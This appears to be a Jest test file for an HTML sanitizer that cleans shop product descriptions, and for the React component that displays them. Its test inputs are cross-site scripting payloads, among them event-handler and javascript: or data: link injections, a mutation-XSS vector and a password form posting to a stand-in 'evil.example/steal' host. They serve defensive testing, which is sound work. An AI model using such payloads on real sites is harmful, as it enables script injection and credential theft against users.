/*
 * Checks what is left of a goods description after sanitizing, first on the sanitizer alone and
 * then through the component that shows it. The sanitizer cases parse the returned string back
 * into elements and look at tags, attributes and text, so they do not depend on how the markup is
 * spelled. Between them they fix what must go (scripts, event attributes, layout styles, ids, the
 * app's class names) and what must stay (text, pictures, tables, web links). The component cases
 * wait for their text, since the description appears only after the sanitizer has loaded.
 */
import { render, screen, waitFor } from '@testing-library/react';
import { GoodsInfoHtml } from '@/widget/goods_info_html';
import { sanitizeGoodsHtml } from '@/widget/goods_html_sanitizer';

/**
 * The host is never attached to the document, so the cases do not see each other's elements and
 * need no cleanup.
 */
function parse(html: string): HTMLElement {
  const host = document.createElement('div');
  host.innerHTML = sanitizeGoodsHtml(html);
  return host;
}

/**
 * Collects the attribute names of all descendants and keeps those starting with on, so a handler
 * is caught whatever its event and whichever element carries it.
 */
const eventAttributes = (root: HTMLElement) =>
  [...root.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => a.name)).filter((name) => name.startsWith('on'));

describe('goods description sanitizing', () => {
  it.each([
    '<script>alert(1)</script><p>好物</p>',
    '<img src=x onerror=alert(1)>',
    '<svg><script>alert(1)</script></svg>',
    '<svg onload=alert(1)><circle r="4"/></svg>',
    '<a href="javascript:alert(1)">点我</a>',
    '<a href="  JaVaScRiPt:alert(1)">点我</a>',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>',
    '<iframe src="javascript:alert(1)"></iframe>',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    '<form action="https://evil.example/steal"><input name="pwd"><button formaction="javascript:alert(1)">go</button></form>',
    '<body onload=alert(1)><div onclick="alert(1)" style="color:red">x</div>',
    '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">',
    '<style>body{display:none}</style><p>文字</p>',
  ])('%s leaves no script, event attribute, script link, form or style sheet', (html) => {
    const root = parse(html);
    expect(root.querySelectorAll('script, iframe, object, embed, form, input, button, style')).toHaveLength(0);
    expect(eventAttributes(root)).toEqual([]);
    // Does nothing for inputs without a link. A link may survive without its href, which then
    // reads as an empty text and passes.
    for (const link of root.querySelectorAll('a')) {
      // Allows for leading blanks and mixed case, as in the row with '  JaVaScRiPt:', because
      // browsers ignore both when they read a scheme.
      expect(link.getAttribute('href') ?? '').not.toMatch(/^\s*(javascript|data|vbscript):/i);
    }
  });

  // The second column is the serialized style, not the source text: #fff comes back as rgb(255,
  // 255, 255) and a space follows each colon. Declarations are judged one by one, so
  // margin-top:-999px goes while padding-left:4px beside it stays. Null means that nothing
  // survived and the attribute itself is gone.
  it.each([
    ['<div style="color:red">x</div>', 'color: red'],
    ['<p style="position:fixed;inset:0;z-index:9999;background-color:#fff">请重新登录</p>', 'background-color: rgb(255, 255, 255)'],
    ['<p style="position:absolute;top:0;left:0;font-size:20px">x</p>', 'font-size: 20px'],
    ['<p style="display:block;position:sticky">x</p>', 'display: block'],
    ['<p style="transform:translateY(-100vh);text-align:center">x</p>', 'text-align: center'],
    ['<p style="margin-top:-999px;padding-left:4px">x</p>', 'padding-left: 4px'],
    ['<p style="background-image:url(https://evil.example/x.png)">x</p>', null],
    ['<p style="width:var(--u)">x</p>', null],
  ])('%s keeps only the dressing styles: %s', (html, kept) => {
    // Also requires the element to outlive its styles; if it were dropped, there would be nothing
    // to read the attribute from.
    const element = parse(html).firstElementChild!;
    expect(element.getAttribute('style')).toBe(kept);
  });

  // Names are dropped singly and without regard to case: ADM-popup goes like adm-mask, while
  // ql-align-center next to adm-toast-mask stays. What remains is joined with single spaces, and
  // an attribute left with no names is removed.
  it.each([
    ['<div class="adm-mask">遮罩</div>', null],
    ['<div class="ADM-popup adm-mask-aphanic">x</div>', null],
    ['<p class="adm-toast-mask ql-align-center">x</p>', 'ql-align-center'],
    ['<div class="articleOk_AbC-_ agreement-dialog_x9Y_z">x</div>', null],
    ['<p class="intro  lead">x</p>', 'intro lead'],
    ['<p class="">x</p>', null],
  ])('%s keeps none of the app\'s own classes: %s', (html, kept) => {
    expect(parse(html).firstElementChild!.getAttribute('class')).toBe(kept);
  });

  it('keeps no id, which could match the app\'s own rules or elements', () => {
    const root = parse('<div id="root" class="adm-mask" style="position:fixed;inset:0;z-index:2000">盖住</div><p id="x">y</p>');
    expect(root.querySelectorAll('[id]')).toHaveLength(0);
    // Class and style go together with the id here, yet the text of both elements stays, so the
    // content is only stripped of its dressing.
    expect(root.querySelectorAll('[class], [style]')).toHaveLength(0);
    expect(root.textContent).toBe('盖住y');
  });

  it('treats image-map areas like links', () => {
    const root = parse('<map name="m"><area href="javascript:alert(1)" shape="rect" coords="0,0,9,9"><area href="https://example.com/a" shape="rect" coords="0,0,9,9"></map>');
    // Document order: the first area has the script address, the second the web address. Both
    // elements remain and only the first loses its href.
    const [script, web] = root.querySelectorAll('area');
    expect(script).not.toHaveAttribute('href');
    expect(web).toHaveAttribute('href', 'https://example.com/a');
    expect(web).toHaveAttribute('target', '_blank');
    // Contains rather than equals, so further rel values are allowed beside noopener, which keeps
    // the opened page from reaching this one through window.opener.
    expect(web.getAttribute('rel')).toContain('noopener');
  });

  it('keeps web links, opened in a new page without access to the app', () => {
    const link = parse('<a href="https://example.com/art">详情</a>').querySelector('a')!;
    expect(link.getAttribute('href')).toBe('https://example.com/art');
    expect(link.getAttribute('target')).toBe('_blank');
    expect(link.getAttribute('rel')).toContain('noopener');
  });

  it('keeps the description itself: text, pictures (lazy) and tables', () => {
    const root = parse('<p>青花<b>瓷</b></p><img src="https://cdn.example/a.jpg"><table><tr><td>尺寸</td><td>30cm</td></tr></table>');
    // textContent joins the pieces without separators: 青花, 瓷, 尺寸 and 30cm run together in document
    // order.
    expect(root.textContent).toBe('青花瓷尺寸30cm');
    // The source picture has no loading attribute, so the sanitizer must have added it.
    expect(root.querySelector('img')).toHaveAttribute('loading', 'lazy');
    expect(root.querySelectorAll('td')).toHaveLength(2);
  });
});

describe('GoodsInfoHtml', () => {
  it('renders the sanitized description once the sanitizer has loaded', async () => {
    render(<GoodsInfoHtml html={'<p>介绍</p><img src=x onerror="window.__hit=1">'} />);
    expect(await screen.findByText('介绍')).toBeInTheDocument();
    // The matcher needs a real element, so this also proves that the picture itself was kept and
    // only its handler went.
    expect(screen.getByTestId('goods-info-html').querySelector('img')).not.toHaveAttribute('onerror');
  });

  it('shows nothing for an empty description and follows a new one', async () => {
    const { rerender } = render(<GoodsInfoHtml html="" />);
    expect(screen.getByTestId('goods-info-html')).toBeEmptyDOMElement();
    rerender(<GoodsInfoHtml html="<p>新的</p>" />);
    await screen.findByText('新的');
    rerender(<GoodsInfoHtml html="<p>再换</p>" />);
    // Waits for the old text to leave first: a new description has to replace the previous one,
    // not join it.
    await waitFor(() => expect(screen.queryByText('新的')).not.toBeInTheDocument());
    expect(await screen.findByText('再换')).toBeInTheDocument();
  });
});
